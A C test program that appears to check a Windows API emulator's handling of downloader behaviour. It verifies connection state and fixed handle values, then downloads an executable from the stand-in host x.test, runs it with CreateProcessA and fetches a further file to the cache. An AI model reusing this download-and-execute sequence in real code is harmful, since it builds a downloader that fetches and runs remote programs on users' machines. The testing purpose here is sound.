// A downloader: the machine is online through a LAN, wininet hands out its
// fixed handles, a download writes the built-in stub program, which runs
// and ends at once with 1, and the first read from a URL ends the run with
// event 54. A failed check exits at once with its number.
#include <windows.h>
#include <wininet.h>

static void Check(int holds, UINT number) {
    if (!holds)
        ExitProcess(number);
}

static int Same(const char* a, const char* b) {
    while (*a && *a == *b)
        ++a, ++b;
    return *a == *b;
}

void start(void) {
    DWORD flags = 0;
    Check(InternetGetConnectedState(&flags, 0) && flags == 0x12, 2);
    char name[64];
    flags = 0;
    Check(InternetGetConnectedStateExA(&flags, name, sizeof name, 0) && flags == 0x12 &&
              Same(name, "LAN Connection"),
          3);
    name[1] = 'x';
    Check(InternetGetConnectedStateExA(&flags, name, 14, 0) && name[0] == 0 && name[1] == 'x', 4);

    HINTERNET session = InternetOpenA("agent", 0, NULL, NULL, 0);
    Check(session == (HINTERNET)0x248, 5);
    Check(InternetOpenUrlA(session, "http://x.test/PAYLOAD.EXE", NULL, 0, 0, 0) ==
              (HINTERNET)0x254,
          6);
    Check(InternetOpenUrlA(session, "http://x.test/a.exe.txt", NULL, 0, 0, 0) == (HINTERNET)0x250,
          7);
    Check(InternetOpenUrlA(session, "nodot", NULL, 0, 0, 0) == (HINTERNET)0x250, 8);

    Check(URLDownloadToFileA(NULL, "http://x.test/a.exe", "C:\\a.exe", 0, NULL) == S_OK, 9);
    STARTUPINFOA startup;
    PROCESS_INFORMATION child;
    char* bytes = (char*)&startup;
    for (unsigned i = 0; i < sizeof startup; ++i)
        bytes[i] = 0;
    startup.cb = sizeof startup;
    Check(CreateProcessA("C:\\a.exe", NULL, NULL, NULL, FALSE, 0, NULL, NULL, &startup, &child),
          10);
    DWORD code = 0;
    Check(WaitForSingleObject(child.hProcess, INFINITE) == WAIT_OBJECT_0 &&
              GetExitCodeProcess(child.hProcess, &code) && code == 1,
          11);

    char cached[MAX_PATH];
    Check(URLDownloadToCacheFileA(NULL, "http://x.test/b.exe", cached, sizeof cached, 0, NULL) ==
                  S_OK &&
              Same(cached, "C:\\uhddrtd.exe"),
          12);
    HANDLE file = CreateFileA(cached, GENERIC_READ, FILE_SHARE_READ, NULL, OPEN_EXISTING, 0, NULL);
    Check(file != INVALID_HANDLE_VALUE && GetFileSize(file, NULL) == 2560, 13);
    CloseHandle(file);

    HINTERNET url = InternetOpenUrlA(session, "http://x.test/c.bin", NULL, 0, 0, 0);
    char data[16];
    DWORD read = 99;
    InternetReadFile(url, data, sizeof data, &read);
    ExitProcess(14);
}
